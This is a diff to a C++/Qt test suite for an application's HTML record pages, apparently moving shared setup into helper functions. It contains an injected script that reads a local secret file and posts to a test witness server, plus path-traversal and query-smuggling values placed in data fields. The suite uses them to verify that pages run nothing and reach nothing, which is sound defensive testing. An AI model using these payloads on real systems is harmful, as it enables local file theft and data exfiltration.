@@ -109,7 +109,28 @@ protected:
             if (t.FlexGrid->TextMatrix(r, t.G_Table->ListeAttribut.Item(champ)->indice) == valeur) return r;
         return -1;
     }
+    // A script that would read a file outside the application folder (it holds "SECRET-LOCAL")
+    // into the page's title, then call the server.
+    QString ScriptFuite() {
+        QFile f(ailleurs.path() + "/secret.txt");
+        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("SECRET-LOCAL");
+        return "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
+               QUrl::fromLocalFile(f.fileName()).toString() +
+               "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
+               "fuite',{method:'POST',mode:'no-cors'});</script>";
+    }
+    // "Clients" opened, then the row of that client clicked; its grid.
+    static ControlTableur* ChoisitClient(frmMain& f, const QString& client) {
+        if (!EssaiAppli::OuvreTable(f, "Clients")) return nullptr;
+        ControlTableur& grille = *f.ControlTableur1;
+        const int r = Ligne(grille, "Nom", client);
+        if (r < 0) return nullptr;
+        Ecran::CliqueCellule(*grille.FlexGrid, r, EssaiAppli::PremiereColonneVisible(*grille.FlexGrid));
+        return &grille;
+    }
     ServeurTemoin temoin;
+    QTemporaryDir ailleurs;
 };
 
 // A new "Fiche web" page, made from a template that names the network everywhere a page
@@ -265,17 +286,7 @@ TEST_F(PagesFichesDemo, AValueInTheAddressStaysInItsPlace) {
 // the document's kind, and the document shows as a record page, where nothing runs, nothing is
 // read beyond the application folder and the server hears nothing.
 TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNothing) {
-    QTemporaryDir ailleurs;
-    const QString secret = ailleurs.path() + "/secret.txt";
-    {
-        QFile f(secret);
-        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
-        f.write("SECRET-LOCAL");
-    }
-    const QString script = "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
-                           QUrl::fromLocalFile(secret).toString() +
-                           "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
-                           "fuite',{method:'POST',mode:'no-cors'});</script>";
+    const QString script = ScriptFuite();
     // Each kind takes its value from a hidden field of its own, closing the element it stands in.
     struct Cas {
         QString extension, champ, modele, valeur, ecrit;
@@ -369,19 +380,9 @@ TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNot
 // record's own page, whose script would read a file outside the application folder and call a
 // server, shows that page as a record page, where nothing runs and the server hears nothing.
 TEST_F(PagesFichesDemo, AGridPageNamedByARowShowsAsARecordPage) {
-    QTemporaryDir ailleurs;
-    const QString secret = ailleurs.path() + "/secret.txt";
-    {
-        QFile f(secret);
-        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
-        f.write("SECRET-LOCAL");
-    }
-    appli.Ecrit("Donnees/Documents/D0001271.htm",
-                ("<html><head><title>Boulangerie Lemaire</title></head><body><h1>Fiche Lemaire</h1><script>"
-                 "document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
-                 QUrl::fromLocalFile(secret).toString() + "',false);x.send();document.title=x.responseText;}catch(e){}"
-                 "fetch('" + temoin.Adresse() + "fuite',{mode:'no-cors'});</script></body></html>")
-                    .toUtf8());
+    appli.Ecrit("Donnees/Documents/D0001271.htm", ("<html><head><title>Boulangerie Lemaire</title></head><body><h1>Fiche "
+                                                   "Lemaire</h1>" + ScriptFuite() + "</body></html>")
+                                                      .toUtf8());
     Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
              "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPage de la ville\tURL|Aide\\[Ville].htm\r\n");
     Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\t..\\Donnees\\Documents\\D0001271\t");
@@ -389,11 +390,8 @@ TEST_F(PagesFichesDemo, AGridPageNamedByARowShowsAsARecordPage) {
     QString titre, texte;
     QStringList recues{"-"};
     ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
-                  ASSERT_TRUE(EssaiAppli::OuvreTable(f, "Clients"));
-                  ControlTableur& grille = *f.ControlTableur1;
-                  const int r = Ligne(grille, "Nom", "Boulangerie Lemaire");
-                  ASSERT_GT(r, 0);
-                  Ecran::CliqueCellule(*grille.FlexGrid, r, EssaiAppli::PremiereColonneVisible(*grille.FlexGrid));
+                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
+                  ASSERT_TRUE(grille);
                   QuandModale<frmHTML>(&f, [&](frmHTML& h) {
                       Navigateur& n = *h.Page->WebBrowser;
                       fiche = n.EstModeFiche();
@@ -403,7 +401,7 @@ TEST_F(PagesFichesDemo, AGridPageNamedByARowShowsAsARecordPage) {
                       titre = n.Titre();
                       h.close();
                   });
-                  EssaiAppli::CliqueFonction(grille, "URL|Aide\\[Ville].htm");
+                  EssaiAppli::CliqueFonction(*grille, "URL|Aide\\[Ville].htm");
                   recues = RequetesPuisTemoin();
               }),
               0);
@@ -423,18 +421,15 @@ TEST_F(PagesFichesDemo, AValueBeforeTheQueryOfTheGridsAddressStaysOneSegment) {
     Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\tx?a=b&query=evil#\t");
     QStringList requetes;
     ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
-                  ASSERT_TRUE(EssaiAppli::OuvreTable(f, "Clients"));
-                  ControlTableur& grille = *f.ControlTableur1;
-                  const int r = Ligne(grille, "Nom", "Boulangerie Lemaire");
-                  ASSERT_GT(r, 0);
-                  Ecran::CliqueCellule(*grille.FlexGrid, r, EssaiAppli::PremiereColonneVisible(*grille.FlexGrid));
+                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
+                  ASSERT_TRUE(grille);
                   QuandModale<frmHTML>(&f, [&](frmHTML& h) {
                       QElapsedTimer t;
                       t.start();
                       while (requetes.isEmpty() && t.elapsed() < 20000) requetes = temoin.Requetes().filter("/g/");
                       h.close();
                   });
-                  EssaiAppli::CliqueFonction(grille, "URL|" + temoin.Adresse() + "g/[Ville]/p?v=[Ville]");
+                  EssaiAppli::CliqueFonction(*grille, "URL|" + temoin.Adresse() + "g/[Ville]/p?v=[Ville]");
               }),
               0);
     ASSERT_EQ(requetes.size(), 1) << requetes.join('\n').toStdString();
